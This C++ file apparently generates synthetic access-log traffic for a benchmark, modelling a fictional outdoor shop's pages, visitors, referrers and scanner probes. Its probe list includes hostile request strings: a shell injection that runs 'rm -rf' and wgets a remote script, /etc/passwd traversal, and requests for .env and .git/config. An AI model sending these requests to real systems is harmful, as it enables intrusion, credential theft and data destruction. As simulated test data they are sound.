#include "bench/SiteModel.h"

#include <algorithm>
#include <cstdio>
#include <set>

namespace trawlex::bench {

namespace {

const std::vector<std::string> categories = {"tents", "sleeping-bags", "backpacks", "boots",
                                             "jackets", "stoves", "lamps", "ropes",
                                             "maps", "poles", "gloves", "socks"};
const std::vector<std::string> categoryWords = {"tent", "sleeping bag", "backpack", "hiking boots",
                                                "rain jacket", "camping stove", "head lamp", "climbing rope",
                                                "hiking map", "trekking poles", "gloves", "wool socks"};
const std::vector<std::string> adjectives = {"ridge", "summit", "alpine", "trail", "nordic", "storm",
                                             "glacier", "canyon", "forest", "polar", "granite", "meadow",
                                             "cirrus", "basalt", "tundra", "harbour", "falcon", "lynx"};
const std::vector<std::string> models = {"2p", "pro", "lite", "xt", "40", "gtx", "ul", "3s", "plus", "mini"};
const std::vector<std::string> topicWords = {"trail", "report", "spring", "sale", "winter", "camping",
                                             "alps", "pyrenees", "scotland", "norway", "gear", "test",
                                             "packing", "list", "weekend", "tour", "river", "crossing",
                                             "first", "aid", "night", "sky", "photo", "workshop",
                                             "repair", "guide", "beginners", "family", "lake", "hut"};
const std::vector<std::string> regions = {"alps", "black-forest", "harz", "eifel", "jura", "vosges",
                                          "dolomites", "tatra", "lake-district", "highlands", "snowdonia",
                                          "pyrenees", "sierra", "norway-west", "lapland", "tyrol",
                                          "engadin", "valais", "bavaria", "saxony"};
const std::vector<std::string> modifiers = {"buy", "cheap", "review", "test", "price", "2024",
                                            "online shop", "kaufen", "g\xc3\xbcnstig", "g\xfcnstig",
                                            "f\xc3\xbcr kinder", "vs", "best", "size chart", "sale",
                                            "waterproof", "how to", "c++ & java", "50% off"};

std::string slug(GeneratorRandom& random, int words) {
    std::string text;
    for (int i = 0; i < words; ++i) {
        if (i) text += '-';
        text += random.pick(topicWords);
    }
    return text;
}

uint32_t sizeBetween(GeneratorRandom& random, uint32_t lo, uint32_t hi) {
    return static_cast<uint32_t>(random.between(lo, hi));
}

std::string dotted(GeneratorRandom& random) {
    char text[32];
    std::snprintf(text, sizeof text, "%d.%d.%d.%d", static_cast<int>(random.between(2, 223)),
                  static_cast<int>(random.between(0, 255)), static_cast<int>(random.between(0, 255)),
                  static_cast<int>(random.between(1, 254)));
    return text;
}

std::string hostName(GeneratorRandom& random) {
    static const std::vector<std::string> isps = {"t-ipconnect.de", "dynamic.kabel-deutschland.de",
                                                  "pool.bluewin.ch", "adsl.proxad.net", "cable.virginm.net",
                                                  "dsl.telesp.net.br", "res.rr.com", "hsd1.ca.comcast.net",
                                                  "dip0.t-ipconnect.de", "static.arcor-ip.net",
                                                  "customer.example-isp.at", "wlan.uni-example.de"};
    const std::string& isp = random.pick(isps);
    char text[96];
    switch (random.below(4)) {
    case 0:
        std::snprintf(text, sizeof text, "p%08llX.%s", static_cast<unsigned long long>(random.below(1ULL << 32)),
                      isp.c_str());
        break;
    case 1:
        std::snprintf(text, sizeof text, "dsl-%d-%d-%d-%d.%s", static_cast<int>(random.between(60, 220)),
                      static_cast<int>(random.below(256)), static_cast<int>(random.below(256)),
                      static_cast<int>(random.between(1, 254)), isp.c_str());
        break;
    case 2:
        std::snprintf(text, sizeof text, "proxy%d.%s", static_cast<int>(random.between(1, 9)), isp.c_str());
        break;
    default:
        std::snprintf(text, sizeof text, "host%d.%s", static_cast<int>(random.between(1, 4000)), isp.c_str());
        break;
    }
    return text;
}

std::string ipv6(GeneratorRandom& random) {
    char text[64];
    std::snprintf(text, sizeof text, "2a02:%x:%x:%x:%x:%x:%x:%x", static_cast<unsigned>(random.between(0x8000, 0x8fff)),
                  static_cast<unsigned>(random.below(0x10000)), static_cast<unsigned>(random.below(0x10000)),
                  static_cast<unsigned>(random.below(0x10000)), static_cast<unsigned>(random.below(0x10000)),
                  static_cast<unsigned>(random.below(0x10000)), static_cast<unsigned>(random.below(0x10000)));
    return text;
}

std::string browserAgent(GeneratorRandom& random) {
    char text[256];
    const int chrome = static_cast<int>(random.between(100, 124));
    const int build = static_cast<int>(random.between(4000, 6400));
    const int patch = static_cast<int>(random.between(1, 200));
    switch (random.below(12)) {
    case 0:
    case 1:
    case 2:
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
                      "Chrome/%d.0.%d.%d Safari/537.36", chrome, build, patch);
        break;
    case 3:
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/537.36 (KHTML, like Gecko) "
                      "Chrome/%d.0.%d.%d Safari/537.36", chrome, build, patch);
        break;
    case 4:
    case 5: {
        const int fx = static_cast<int>(random.between(102, 125));
        const char* os = random.chance(0.6) ? "Windows NT 10.0; Win64; x64"
                                            : (random.chance(0.5) ? "X11; Linux x86_64" : "X11; Ubuntu; Linux x86_64");
        std::snprintf(text, sizeof text, "Mozilla/5.0 (%s; rv:%d.0) Gecko/20100101 Firefox/%d.0", os, fx, fx);
        break;
    }
    case 6:
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) "
                      "Version/%d.%d Safari/605.1.15", static_cast<int>(random.between(15, 17)),
                      static_cast<int>(random.between(0, 6)));
        break;
    case 7:
    case 8: {
        const int ios = static_cast<int>(random.between(15, 17));
        const int minor = static_cast<int>(random.between(0, 6));
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (iPhone; CPU iPhone OS %d_%d like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
                      "Version/%d.%d Mobile/15E148 Safari/604.1", ios, minor, ios, minor);
        break;
    }
    case 9:
    case 10:
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (Linux; Android %d; SM-G%03dB) AppleWebKit/537.36 (KHTML, like Gecko) "
                      "Chrome/%d.0.%d.%d Mobile Safari/537.36", static_cast<int>(random.between(9, 14)),
                      static_cast<int>(random.between(960, 999)), chrome, build, patch);
        break;
    default:
        std::snprintf(text, sizeof text,
                      "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
                      "Chrome/%d.0.0.0 Safari/537.36 Edg/%d.0.%d.%d", chrome, chrome, build, patch);
        break;
    }
    return text;
}

// Browsers and tools that are rare today but still turn up in every log.
const std::vector<std::string> oddAgents = {
    "Mozilla/4.0 (compatible; MSIE 6.0; Windows NT 5.1; SV1)",
    "Mozilla/4.0 (compatible; MSIE 7.0; Windows NT 6.0; .NET CLR 2.0.50727)",
    "Mozilla/5.0 (compatible; MSIE 9.0; Windows NT 6.1; Trident/5.0)",
    "Opera/9.80 (Windows NT 6.1; U; en) Presto/2.10.289 Version/12.02",
    "curl/7.88.1",
    "Wget/1.21.3",
    "python-requests/2.31.0",
    "Java/1.8.0_292",
    "Lynx/2.9.0dev.10 libwww-FM/2.14 SSL-MM/1.4.1 GNUTLS/3.7.1",
    "-",
};

const std::vector<std::string> crawlerAgents = {
    "Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)",
    "Mozilla/5.0 (compatible; bingbot/2.0; +http://www.bing.com/bingbot.htm)",
    "Mozilla/5.0 (compatible; YandexBot/3.0; +http://yandex.com/bots)",
    "Mozilla/5.0 (compatible; Baiduspider/2.0; +http://www.baidu.com/search/spider.html)",
    "Mozilla/5.0 (compatible; AhrefsBot/7.0; +http://ahrefs.com/robot/)",
    "Googlebot-Image/1.0",
    "msnbot/1.1 (+http://search.msn.com/msnbot.htm)",
    "Mozilla/5.0 (compatible; Yahoo! Slurp; http://help.yahoo.com/help/us/ysearch/slurp)",
};

const std::vector<std::string> scannerAgents = {
    "Mozilla/5.0 zgrab/0.x",
    "Mozilla/5.0 (compatible; Nmap Scripting Engine; https://nmap.org/book/nse.html)",
    "sqlmap/1.7.2#stable (https://sqlmap.org)",
    "Mozilla/5.0 (Windows NT 6.1; WOW64; rv:34.0) Gecko/20100101 Firefox/34.0",
    "-",
};

struct SearchSite {
    const char* prefix;  // up to and including the query key
    const char* suffix;
    const char* space;
    int weight;
};

// Result pages of engines the default search-engine file knows, with the
// query key each one uses.
const std::vector<SearchSite> searchSites = {
    {"http://www.google.com/search?hl=en&q=", "&btnG=Google+Search", "+", 30},
    {"http://www.google.de/search?hl=de&q=", "&meta=", "+", 12},
    {"http://www.google.co.uk/search?q=", "&ie=utf-8&oe=utf-8&aq=t", "+", 6},
    {"http://www.google.fr/search?q=", "&ie=UTF-8", "+", 4},
    {"http://www.google.ch/search?q=", "", "+", 3},
    {"http://search.yahoo.com/search?p=", "&fr=yfp-t-701&toggle=1&cop=mss&ei=UTF-8", "+", 9},
    {"http://de.search.yahoo.com/search?p=", "&ei=UTF-8&fr=moz2", "+", 2},
    {"http://www.bing.com/search?q=", "&form=QBLH&qs=n", "+", 10},
    {"http://search.msn.com/results.aspx?q=", "&FORM=QBHP", "+", 3},
    {"http://www.ask.com/web?ask=", "&qsrc=0&o=0&l=dir", "+", 2},
    {"http://search.aol.com/aol/search?query=", "&invocationType=topsearchbox.webhome", "+", 2},
    {"http://www.altavista.com/web/results?itag=ody&q=", "&kgs=1&kls=0", "+", 1},
    {"http://search.lycos.com/default.asp?query=", "&tab=web", "%20", 1},
    {"http://www.alltheweb.com/search?cat=web&cs=utf-8&q=", "", "+", 1},
    {"http://duckduckgo.com/?q=", "&t=h_&ia=web", "+", 3},
    {"http://suche.web.de/search/web/?su=", "&mc=suche", "+", 1},
    // Google hides the terms nowadays: an empty value, no search string.
    {"http://www.google.com/url?sa=t&rct=j&q=", "&esrc=s&source=web&cd=1", "+", 5},
};

// Referrers without "http://": secure pages and apps, no referrer domain.
const std::vector<std::string> secureReferrers = {
    "https://www.google.com/", "https://www.google.de/", "https://duckduckgo.com/", "https://www.bing.com/",
    "https://t.co/x7Ab3kQ2", "android-app://com.google.android.googlequicksearchbox",
    "https://www.facebook.com/", "https://l.instagram.com/",
};

}  // namespace

std::string encodeQuery(const std::string& phrase, const char* space) {
    static const char hex[] = "0123456789ABCDEF";
    std::string out;
    for (const unsigned char c : phrase) {
        if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') || c == '-' || c == '.' ||
            c == '_') {
            out += static_cast<char>(c);
        } else if (c == ' ') {
            out += space;
        } else {
            out += '%';
            out += hex[c >> 4];
            out += hex[c & 15];
        }
    }
    return out;
}

SiteModel::SiteModel(GeneratorRandom& random) : host("www.hillside-gear.com") {
    buildResources(random);
    buildPages(random);
    buildExternalLinks(random);
    buildVisitors(random);
}

void SiteModel::buildResources(GeneratorRandom&) {
    const std::vector<std::pair<const char*, uint32_t>> common = {
        {"/css/style.css", 14236}, {"/js/jquery-3.7.1.min.js", 87533}, {"/js/site.js", 6112},
        {"/images/logo.gif", 4218}, {"/images/bg.jpg", 22410}};
    for (const auto& [path, size] : common) {
        commonResources.push_back(static_cast<uint32_t>(resources.size()));
        resources.push_back({path, size});
    }
    favicon = static_cast<uint32_t>(resources.size());
    resources.push_back({"/favicon.ico", 1150});
}

namespace {

// Lays out the site section by section; each section returns the pages that
// the home page and the other sections link to.
class PageBuilder {
public:
    PageBuilder(GeneratorRandom& random, std::vector<SitePage>& pages, std::vector<SiteResource>& resources)
        : random(random), pages(pages), resources(resources) {}

    uint32_t resource(std::string path, uint32_t size) {
        resources.push_back({std::move(path), size});
        return static_cast<uint32_t>(resources.size() - 1);
    }
    uint32_t page(std::string path, uint32_t size, bool dynamic, std::vector<std::string> keywords) {
        SitePage p;
        p.path = std::move(path);
        p.size = size;
        p.dynamic = dynamic;
        p.keywords = std::move(keywords);
        pages.push_back(std::move(p));
        return static_cast<uint32_t>(pages.size() - 1);
    }
    uint32_t size(uint32_t lo, uint32_t hi) { return sizeBetween(random, lo, hi); }

    // About, contact, shipping, the cart...: fixed[6] is the cart, fixed[3] shipping.
    std::vector<uint32_t> fixedPages() {
        std::vector<uint32_t> fixed;
        for (const auto& [path, words] : std::vector<std::pair<const char*, const char*>>{
                 {"/about.htm", "hillside gear about"}, {"/contact.php", "hillside gear contact"},
                 {"/imprint.htm", "hillside gear imprint"}, {"/shipping.htm", "shipping costs"},
                 {"/faq.htm", "outdoor shop faq"}, {"/sitemap.htm", "sitemap"}, {"/cart.php", "cart"},
                 {"/checkout.php", "checkout"}, {"/index.html", "hillside gear"}}) {
            const std::string p = path;
            fixed.push_back(page(p, size(6000, 15000), p.ends_with(".php"), {words}));
            pages.back().acceptsPost = p.ends_with(".php");
        }
        return fixed;
    }

    // The categories' index pages; every item is filed in itemsOf.
    std::vector<uint32_t> shop(uint32_t home, const std::vector<uint32_t>& fixed) {
        const uint32_t sizeChart = page("/docs/size-chart.pdf", 412000, false, {"size chart"});
        pages[sizeChart].links = {home};
        std::vector<uint32_t> categoryPages;
        itemsOf.resize(categories.size());
        for (std::size_t c = 0; c < categories.size(); ++c) {
            const uint32_t index = page("/products/" + categories[c] + "/", size(16000, 26000), false,
                                        {categoryWords[c], "outdoor " + categoryWords[c]});
            categoryPages.push_back(index);
            pages[index].resources.push_back(resource("/images/teaser/" + categories[c] + ".png", size(18000, 42000)));
            items(c);
            const uint32_t catalogue = page("/docs/" + categories[c] + "-catalogue-2024.pdf", size(800000, 3200000),
                                            false, {categoryWords[c] + " catalogue"});
            for (const uint32_t item : itemsOf[c]) {
                SitePage& p = pages[item];
                p.links = {index, fixed[6], fixed[3], sizeChart, catalogue};
                for (int k = 0; k < 6; ++k) p.links.push_back(random.pick(itemsOf[c]));
            }
            pages[index].links = itemsOf[c];
            pages[index].links.push_back(home);
            for (int k = 0; k < 8; ++k) pages[index].resources.push_back(pages[itemsOf[c][k]].resources[1]);
        }
        return categoryPages;
    }

    // Thirty products of one category, each with its picture and thumbnail.
    void items(std::size_t c) {
        std::set<std::string> names;
        while (names.size() < 30) names.insert(random.pick(adjectives) + "-" + random.pick(models));
        for (const auto& name : names) {
            const std::string adjective = name.substr(0, name.find('-'));
            const uint32_t item = page("/products/" + categories[c] + "/" + name + ".html", size(12000, 30000), false,
                                       {categoryWords[c], adjective, adjective + " " + categoryWords[c],
                                        name.substr(name.find('-') + 1)});
            const std::string imageBase = "/images/products/" + categories[c] + "/" + name;
            pages[item].resources.push_back(resource(imageBase + ".jpg", size(40000, 120000)));
            pages[item].resources.push_back(resource(imageBase + "_thumb.jpg", size(5000, 12000)));
            itemsOf[c].push_back(item);
        }
    }

    uint32_t anyItem() { return random.pick(itemsOf[random.below(categories.size())]); }

    // The news index; `latest` gets the newest articles.
    uint32_t news(std::vector<uint32_t>& latest) {
        const uint32_t index = page("/news/", 17200, false, {"outdoor news"});
        std::vector<uint32_t> articles;
        for (int n = 1; n <= 120; ++n) {
            char path[128];
            const std::string name = slug(random, 3);
            std::snprintf(path, sizeof path, "/news/2024/%03d-%s.htm", n, name.c_str());
            const uint32_t article = page(path, size(9000, 24000), false,
                                          {random.pick(topicWords), random.pick(topicWords), random.pick(regions)});
            pages[article].resources.push_back(resource("/images/news/" + name + ".jpg", size(30000, 90000)));
            articles.push_back(article);
        }
        for (const uint32_t article : articles) {
            pages[article].links = {index, random.pick(articles), random.pick(articles), random.pick(articles),
                                    anyItem()};
        }
        pages[index].links.assign(articles.end() - 10, articles.end());
        latest.assign(articles.end() - 5, articles.end());
        return index;
    }

    uint32_t blog(uint32_t home) {
        const uint32_t index = page("/blog/index.php", 15800, true, {"outdoor blog"});
        std::vector<uint32_t> posts;
        for (int n = 1; n <= 250; ++n) {
            const uint32_t post = page("/blog/post.php?id=" + std::to_string(n), size(8000, 30000), true,
                                       {random.pick(topicWords), random.pick(topicWords) + " " + random.pick(topicWords)});
            if (random.chance(0.5)) {
                pages[post].resources.push_back(resource("/images/blog/" + std::to_string(n) + ".png", size(20000, 160000)));
            }
            pages[post].acceptsPost = random.chance(0.1);  // comments
            posts.push_back(post);
        }
        for (const uint32_t post : posts) pages[post].links = {index, random.pick(posts), random.pick(posts), home};
        pages[index].links.assign(posts.end() - 10, posts.end());
        return index;
    }

    uint32_t forum() {
        const uint32_t css = resource("/css/forum.css", 9120);
        std::vector<uint32_t> icons;
        for (const char* icon : {"new", "hot", "locked", "sticky", "reply"}) {
            icons.push_back(resource(std::string("/images/forum/icon_") + icon + ".gif", size(300, 900)));
        }
        const uint32_t index = page("/forum/index.php", 14100, true, {"outdoor forum"});
        std::vector<uint32_t> forums;
        for (int f = 1; f <= 8; ++f) {
            forums.push_back(page("/forum/viewforum.php?f=" + std::to_string(f), size(12000, 20000), true,
                                  {"forum " + random.pick(topicWords)}));
        }
        std::vector<uint32_t> topics;
        for (int t = 1; t <= 400; ++t) {
            std::string path = "/forum/viewtopic.php?t=" + std::to_string(t);
            if (random.chance(0.3)) path += "&start=" + std::to_string(15 * random.between(1, 4));
            const uint32_t topic = page(path, size(9000, 40000), true,
                                        {random.pick(topicWords) + " " + random.pick(topicWords), random.pick(regions)});
            pages[topic].acceptsPost = random.chance(0.2);  // replies
            topics.push_back(topic);
        }
        pages[index].links = forums;
        for (const uint32_t f : forums) {
            for (int k = 0; k < 15; ++k) pages[f].links.push_back(random.pick(topics));
            pages[f].links.push_back(index);
        }
        for (const uint32_t t : topics) {
            pages[t].links = {random.pick(forums), random.pick(topics), random.pick(topics), random.pick(topics)};
        }
        for (const uint32_t f : forums) pages[f].resources = {css, icons[0], icons[1], icons[3]};
        for (const uint32_t t : topics) pages[t].resources = {css, icons[4]};
        pages[index].resources = {css, icons[0], icons[2]};
        return index;
    }

    // The site's own search results and the weather script with its downloads.
    void tools(uint32_t home) {
        for (int k = 0; k < 60; ++k) {
            std::string query = random.pick(categoryWords);
            if (random.chance(0.4)) query = random.pick(adjectives) + " " + query;
            const uint32_t search = page("/search.php?q=" + encodeQuery(query, "+"), size(7000, 19000), true, {query});
            for (int i = 0; i < 5; ++i) pages[search].links.push_back(anyItem());
        }
        for (const auto& region : regions) {
            const uint32_t weather = page("/cgi-bin/weather.pl?region=" + region, size(4000, 7000), true,
                                          {region + " weather", "weather " + region});
            pages[weather].links = {home, page("/downloads/gpx/" + region + ".zip", size(90000, 900000), false,
                                               {region + " gpx"})};
        }
    }

private:
    GeneratorRandom& random;
    std::vector<SitePage>& pages;
    std::vector<SiteResource>& resources;
    std::vector<std::vector<uint32_t>> itemsOf;
};

}  // namespace

void SiteModel::buildPages(GeneratorRandom& random) {
    PageBuilder build(random, pages, resources);
    const uint32_t home = build.page("/", 18340, false, {"hillside gear", "outdoor shop", "hiking equipment"});
    pages[home].resources.push_back(build.resource("/images/banner/spring.jpg", 96120));
    const std::vector<uint32_t> fixed = build.fixedPages();
    const uint32_t shop = build.page("/products/", 21450, false, {"outdoor equipment", "hiking gear shop"});
    const std::vector<uint32_t> categoryPages = build.shop(home, fixed);
    pages[shop].links = categoryPages;
    std::vector<uint32_t> latestNews;
    const uint32_t newsIndex = build.news(latestNews);
    const uint32_t blogIndex = build.blog(home);
    const uint32_t forumIndex = build.forum();
    build.tools(home);

    pages[home].links = categoryPages;
    for (const uint32_t p : {shop, newsIndex, blogIndex, forumIndex, fixed[0], fixed[1], fixed[3]}) {
        pages[home].links.push_back(p);
    }
    pages[home].links.insert(pages[home].links.end(), latestNews.begin(), latestNews.end());
    for (const uint32_t p : fixed) pages[p].links = {home, shop, fixed[4]};

    // Popularity: the home page and the shop first, then the rest shuffled.
    pageOrder = {home, shop};
    for (std::size_t i = 0; i < pages.size(); ++i) {
        if (i != home && i != shop) pageOrder.push_back(i);
    }
    for (std::size_t i = pageOrder.size() - 1; i > 2; --i) std::swap(pageOrder[i], pageOrder[2 + random.below(i - 1)]);
    pagePopularity = ZipfPicker(pages.size(), 0.9);
    buildDeadEnds(random);
}

void SiteModel::buildDeadEnds(GeneratorRandom& random) {
    for (int k = 0; k < 40; ++k) {
        const std::string& c = random.pick(categories);
        switch (random.below(4)) {
        case 0: stalePaths.push_back("/old/" + slug(random, 2) + ".html"); break;
        case 1: stalePaths.push_back("/products/" + c + "/" + random.pick(adjectives) + "-2019.html"); break;
        case 2: stalePaths.push_back("/shop/item.asp?id=" + std::to_string(random.between(100, 999))); break;
        default: stalePaths.push_back("/images/" + slug(random, 1) + ".gif"); break;
        }
    }
    probePaths = {"/wp-login.php", "/wp-admin/", "/xmlrpc.php", "/phpmyadmin/index.php", "/pma/index.php",
                  "/.env", "/.git/config", "/admin/config.php", "/cgi-bin/test-cgi", "/HNAP1/",
                  "/boaform/admin/formLogin", "/vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php",
                  "/shell?cd+/tmp;rm+-rf+*;wget+http://198.51.100.7/x.sh", "/../../../../etc/passwd",
                  "/%2e%2e/%2e%2e/%2e%2e/etc/passwd", "/index.php?s=/Index/\\think\\app/invokefunction",
                  "/solr/admin/info/system?wt=json", "/actuator/health", "/server-status", "/owa/auth/logon.aspx",
                  "/manager/html", "/console/", "/config.json", "/backup.zip", "/db.sql", "/wordpress/wp-login.php",
                  "/?author=1", "/login.action", "/api/v1/users", "/.DS_Store"};
}

void SiteModel::buildExternalLinks(GeneratorRandom& random) {
    static const std::vector<std::string> words = {"trail", "summit", "hiker", "camp", "peak", "wander",
                                                   "outdoor", "nomad", "ridge", "valley", "forest", "rock"};
    for (int k = 0; k < 260; ++k) {
        const std::string a = random.pick(words), b = random.pick(words);
        const std::string n = std::to_string(random.between(1, 9999));
        std::string url;
        switch (random.below(8)) {
        case 0: url = "http://forum." + a + b + ".net/viewtopic.php?t=" + n; break;
        case 1: url = "http://" + a + "-" + b + ".blogspot.com/2024/03/" + a + "-" + b + "-" + n + ".html"; break;
        case 2: url = "http://www." + a + b + ".de/links.htm"; break;
        case 3: url = "http://www.reddit.com/r/" + a + "/comments/" + n + "/"; break;
        case 4: url = "http://en.wikipedia.org/wiki/" + a; break;
        case 5: url = "http://www.facebook.com/l.php?u=http%3A%2F%2Fwww.hillside-gear.com%2F&h=" + n; break;
        case 6: url = "http://" + a + b + ".co.uk/" + b + "/gear-list.html"; break;
        default: url = "http://www." + a + "-" + b + ".org/index.php?page=" + n; break;
        }
        externalLinks.push_back({url, k % 3 == 0 ? 0 : popularPage(random)});
    }
    externalLinks.push_back({"http://localhost:8080/test.html", 0});
    externalLinks.push_back({"http://192.168.1.20/intranet/links.htm", 0});
    externalLinks.push_back({"http://www.hillside-gear.com", 0});
    externalLinks.push_back({"http://best-seo-offer.example/", 0});
    externalPopularity = ZipfPicker(externalLinks.size(), 1.0);
}

void SiteModel::buildVisitors(GeneratorRandom& random) {
    std::vector<std::string> agents;
    for (int k = 0; k < 450; ++k) agents.push_back(browserAgent(random));
    const ZipfPicker agentPopularity(agents.size(), 0.8);
    for (int k = 0; k < 4200; ++k) {
        Visitor v;
        const double kind = random.unit();
        v.address = kind < 0.84 ? dotted(random) : kind < 0.88 ? ipv6(random) : hostName(random);
        v.agent = random.chance(0.03) ? random.pick(oddAgents) : agents[agentPopularity.pick(random)];
        people.push_back(std::move(v));
    }
    peoplePopularity = ZipfPicker(people.size(), 0.6);
    for (std::size_t k = 0; k < 14; ++k) {
        Visitor v;
        const std::string& agent = crawlerAgents[k % crawlerAgents.size()];
        v.agent = agent;
        if (agent.find("Googlebot") != std::string::npos) {
            const int last = static_cast<int>(random.between(1, 254));
            v.address = random.chance(0.5) ? "crawl-66-249-66-" + std::to_string(last) + ".googlebot.com"
                                           : "66.249.66." + std::to_string(last);
        } else {
            v.address = dotted(random);
        }
        crawlers.push_back(std::move(v));
    }
    for (int k = 0; k < 20; ++k) scanners.push_back({dotted(random), random.pick(scannerAgents), 0});
    monitor = {"monitor.uptime-check.example", "UptimeChecker/2.0 (+http://uptime-check.example/bot)", 0};
}

std::string SiteModel::searchReferrer(GeneratorRandom& random, const SitePage& target) const {
    int total = 0;
    for (const auto& site : searchSites) total += site.weight;
    int x = static_cast<int>(random.below(static_cast<uint64_t>(total)));
    const SearchSite* site = &searchSites.front();
    for (const auto& s : searchSites) {
        if (x < s.weight) { site = &s; break; }
        x -= s.weight;
    }
    std::string phrase = random.pick(target.keywords);
    if (target.keywords.size() > 1 && random.chance(0.3)) {
        const std::string& second = random.pick(target.keywords);
        if (second != phrase) phrase += " " + second;
    }
    if (random.chance(0.35)) phrase = random.chance(0.5) ? random.pick(modifiers) + " " + phrase
                                                         : phrase + " " + random.pick(modifiers);
    if (random.chance(0.03)) phrase = "\"" + phrase + "\"";
    if (random.chance(0.1) && phrase[0] >= 'a' && phrase[0] <= 'z') phrase[0] = static_cast<char>(phrase[0] - 32);
    std::string url = site->prefix;
    if (!std::string(site->prefix).ends_with("rct=j&q=")) url += encodeQuery(phrase, site->space);
    return url + site->suffix;
}

SiteModel::Arrival SiteModel::arrival(GeneratorRandom& random) const {
    const double kind = random.unit();
    if (kind < 0.32) return {"-", random.chance(0.55) ? 0 : popularPage(random)};
    if (kind < 0.65) {
        const std::size_t page = popularPage(random);
        return {searchReferrer(random, pages[page]), page};
    }
    if (kind < 0.87) {
        const ExternalLink& link = externalLinks[externalPopularity.pick(random)];
        return {link.url, link.page};
    }
    return {random.pick(secureReferrers), random.chance(0.5) ? 0 : popularPage(random)};
}

}  // namespace trawlex::bench
